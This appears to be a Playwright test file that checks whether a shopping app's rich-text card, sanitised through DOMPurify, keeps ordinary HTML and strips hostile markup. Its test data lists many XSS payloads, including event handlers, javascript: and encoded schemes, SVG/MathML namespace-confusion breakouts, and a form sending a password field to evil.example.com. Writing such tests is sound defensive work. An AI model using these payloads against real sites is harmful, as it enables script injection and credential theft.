import type { Page } from '@playwright/test'
import { SCRIPT_PAYLOADS } from '../src/utils/sanitize.payloads'
import { expect, nextFrames, picturesSettled, test, topRoute, watchForRunningCode } from './fixtures'
import { CustomPage } from './pages/custom-page'
import { HomeTab } from './pages/home-tab'
import { API } from './session'

// The rich-text card draws the tenant's HTML through DOMPurify, fetched once with
// the card, whether or not the browser has a sanitiser of its own (setHTML): the
// drawn DOM is the same for ordinary text and keeps nothing hostile.

const SANITIZE_CHUNK = /\/assets\/sanitize-[^/]*\.js$/
const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=', 'base64')

const ORDINARY = [
  '<p style="color: rgb(232, 71, 42); font-size: 14px;">会员须知<b>加粗</b><i>斜体</i><span class="tag">标签</span></p>',
  '<img src="https://cdn.example.com/banner.png" alt="横幅" style="width: 100%;">',
  '<p><a href="/pages/custom/index?id=20">活动页</a><a href="#rules">规则</a><a href="?from=text">本页</a>',
  '<a href="tel:4000000000">电话</a><a href="mailto:kefu@example.com">邮箱</a><a href="https://shop.example.com/a?b=1">官网</a></p>',
  '<table><tbody><tr><td colspan="2" style="width: 50%;">格</td></tr></tbody></table><ul><li>一</li></ul><h3>标题</h3><u>下划线</u><br><s>删除</s>',
].join('')

const HOSTILE: [string, string][] = [
  ['script', '<script>window.__pwned = 1</script><p>x</p>'],
  ['onerror', '<img src="https://cdn.example.com/a.png" onerror="window.__pwned = 1">'],
  ['javascript: link', '<a href="javascript:window.__pwned = 1">x</a>'],
  ['data: link', '<a href="data:text/html,<script>alert(1)</script>">x</a>'],
  ['data: picture as a link', '<a href="data:image/png;base64,iVBORw0KGgo=">x</a>'],
  ['mixed-case scheme with control characters', '<a href="\u0001 JaVa\tScRi\npT:window.__pwned = 1">x</a><a href="\u0000javascript:alert(1)">y</a>'],
  ['entity-encoded scheme', '<a href="&#x6A;ava&#x0D;script&colon;window.__pwned = 1">x</a>'],
  ['app-opening scheme', '<a href="intent://scan#Intent;scheme=zxing;end">x</a><a href="weixin://dl/business">y</a>'],
  ['style tag', '<style>body { display: none }</style><p>x</p>'],
  ['form and its fields', '<form action="https://evil.example.com/steal"><input name="pwd" autofocus><button formaction="javascript:alert(1)">go</button><textarea>t</textarea><select><option>o</option></select></form>'],
  ['iframe', '<iframe src="https://evil.example.com/"></iframe>'],
  ['srcdoc', '<iframe srcdoc="<script>parent.__pwned = 1</script>"></iframe><p srcdoc="x">p</p>'],
  ['svg script', '<svg><script>window.__pwned = 1</script><circle r="1"></circle></svg>'],
  ['svg links', '<svg><a xlink:href="javascript:window.__pwned = 1"><text y="10">x</text></a><a href="javascript:window.__pwned = 1"><text y="20">y</text></a></svg>'],
  ['svg data picture', '<svg><image xlink:href="data:image/svg+xml,<svg onload=alert(1)>"></image></svg>'],
  ['svg animation writing a link', '<svg><a><animate attributeName="href" values="javascript:alert(1)"></animate><text y="10">x</text></a><set attributeName="onmouseover" to="alert(1)"></set></svg>'],
  ['svg use', '<svg><use href="data:image/svg+xml;base64,PHN2ZyB4bWxucz0naHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmcnIGlkPSd4Jz48aW1hZ2UgaHJlZj0neCcgb25lcnJvcj0nYWxlcnQoMSknLz48L3N2Zz4=#x"></use></svg>'],
  ['svg foreignObject', '<svg><foreignObject><iframe srcdoc="x"></iframe><form><input></form></foreignObject></svg>'],
  ['math links', '<math href="javascript:window.__pwned = 1"><mi xlink:href="javascript:alert(1)">x</mi></math>'],
  ['math namespace confusion', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  ['svg namespace confusion', '<svg></p><style><a id="</style><img src=x onerror=alert(1)>">'],
  ['noscript breakout', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
  ['meta, base and stylesheet', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)"><base href="https://evil.example.com/"><link rel="stylesheet" href="https://evil.example.com/x.css">'],
  ['object and embed', '<object data="https://evil.example.com/x.swf"></object><embed src="https://evil.example.com/x.swf">'],
  ['ping and target', '<a href="https://shop.example.com/" ping="https://evil.example.com/track" target="_top">x</a>'],
  ['editable and focus grabbing', '<p contenteditable="true">x</p><details open ontoggle="window.__pwned = 1">d</details>'],
  ...SCRIPT_PAYLOADS.map((payload, i): [string, string] => [`shared payload ${i + 1}`, payload]),
]

/** Serves custom page 21 with one rich-text card per text. */
async function serveTexts(page: Page, texts: string[]): Promise<void> {
  await page.route(`${API}/page?*`, async (route) => {
    const reply = await (await route.fetch()).json()
    reply.data.decoration_format.content = texts.map((edit) => ({ key: 'rich_text', hide: 0, custom: { edit, margin_top: 4 } }))
    await route.fulfill({ json: reply })
  })
  await page.route('https://cdn.example.com/**', (route) => route.fulfill({ contentType: 'image/png', body: PNG }))
}

const ROADS = [
  { road: 'a browser with setHTML', withoutSetHtml: false },
  { road: 'a browser without setHTML', withoutSetHtml: true },
]

test.describe('rich text card', () => {
  for (const { road, withoutSetHtml } of ROADS) {
    test(`draws ordinary rich text as written and nothing hostile, in ${road}`, async ({ page }) => {
      const { dialogs, errors } = watchForRunningCode(page)
      const chunks: string[] = []
      page.on('request', (r) => {
        if (SANITIZE_CHUNK.test(new URL(r.url()).pathname)) chunks.push(r.url())
      })
      if (withoutSetHtml) {
        await page.addInitScript(() => {
          delete (Element.prototype as { setHTML?: unknown }).setHTML
        })
      }
      await serveTexts(page, [ORDINARY, ...HOSTILE.map(([, html]) => html)])

      const custom = new CustomPage(page)
      await custom.open(21)
      await expect(custom.richTexts.first()).toContainText('会员须知')
      await custom.drawAll()
      await expect(custom.richTexts).toHaveCount(HOSTILE.length + 1)
      // every picture has loaded or failed, so its load and error handlers have had their chance
      await picturesSettled(custom.root)

      const ordinary = custom.richTexts.first()
      expect(await ordinary.evaluate((el) => el.innerHTML)).toBe(ORDINARY)
      await expect.poll(() => ordinary.locator('img').evaluate((img) => (img as HTMLImageElement).naturalWidth)).toBe(1)

      // what each hostile card kept that it should not: forbidden tags and attributes, links off the allow-list
      const found = await custom.richTexts.evaluateAll((views) =>
        views.slice(1).map((view) => {
          const left: string[] = []
          const tags = 'script, style, iframe, frame, object, embed, form, input, button, textarea, select, option, base, meta, link, noscript, foreignObject, animate, set, use'
          for (const el of view.querySelectorAll(tags)) left.push(`<${el.localName}>`)
          for (const el of view.querySelectorAll('*')) {
            for (const { name, value } of el.attributes) {
              const scheme = /^([a-z][a-z0-9+.-]*):/i.exec(value.replace(/[\u0000-\u0020\u007f-\u00a0]/g, ''))?.[1]?.toLowerCase()
              if (/^on/i.test(name) || ['srcdoc', 'action', 'formaction', 'ping', 'target', 'autofocus', 'contenteditable'].includes(name)) left.push(`${el.localName} ${name}`)
              else if (name !== 'style' && scheme && !['http', 'https', 'mailto', 'tel'].includes(scheme)) left.push(`${el.localName} ${name}=${value}`)
            }
          }
          return left
        }),
      )
      expect(Object.fromEntries(HOSTILE.map(([name], i) => [name, found[i]]).filter(([, left]) => left.length))).toEqual({})

      // a tap on a link inside a card runs nothing and leaves the app where it was
      for (const link of await custom.richTexts.locator('a').all()) await link.tap({ force: true, timeout: 2000 }).catch(() => {})
      await nextFrames(page)
      expect(await page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned)).toBeUndefined()
      expect(dialogs).toEqual([])
      expect(errors).toEqual([])
      expect(await topRoute(page)).toBe('pages/custom/index')

      expect(chunks).toHaveLength(1)
    })
  }

  test('the home tab fetches the sanitiser once, with its rich text', async ({ page, watch: _watch }) => {
    const chunks: string[] = []
    page.on('request', (r) => {
      if (SANITIZE_CHUNK.test(new URL(r.url()).pathname)) chunks.push(r.url())
    })
    const tab = new HomeTab(page)
    await tab.open()
    await expect(tab.richTexts.first()).toContainText('新人专享')
    await page.waitForLoadState('networkidle')
    expect(chunks).toHaveLength(1)
  })

  test('a marquee with an onstart handler draws on the home tab, runs nothing, and the page lives', async ({ page, watch: _watch }) => {
    const { dialogs, errors } = watchForRunningCode(page)
    let crashed = false
    page.on('crash', () => {
      crashed = true
    })
    await page.route((url) => url.pathname === '/template', async (route) => {
      const reply = await (await route.fetch()).json()
      for (const home of reply.data.page_list.filter((p: { is_index: unknown }) => p.is_index === 1)) {
        const text = home.decoration_format.content.find((i: { key: string; hide: unknown }) => i.key === 'rich_text' && i.hide === 0)
        text.custom.edit = '<marquee onstart="window.__pwned = 1; alert(1)">m</marquee><p>跑马灯之后</p>'
      }
      await route.fulfill({ json: reply })
    })
    const tab = new HomeTab(page)
    await tab.open()
    await expect(tab.richTexts.first()).toContainText('跑马灯之后')
    await expect(tab.richTexts.first()).toContainText('m')
    await expect(tab.richTexts.first().locator('[onstart]')).toHaveCount(0)
    await tab.richTexts.first().scrollIntoViewIfNeeded()
    await page.screenshot({ path: test.info().outputPath('home-marquee.png'), animations: 'disabled' })

    // the page still answers the member: its carousel is drawn and a tab switch works
    await expect(tab.swiper).toBeVisible()
    await tab.tabBar.tap('我的')
    await expect.poll(() => topRoute(page)).toBe('pages/user-center/index/index')
    expect(crashed).toBe(false)
    expect(await page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned)).toBeUndefined()
    expect(dialogs).toEqual([])
    expect(errors).toEqual([])
  })
})
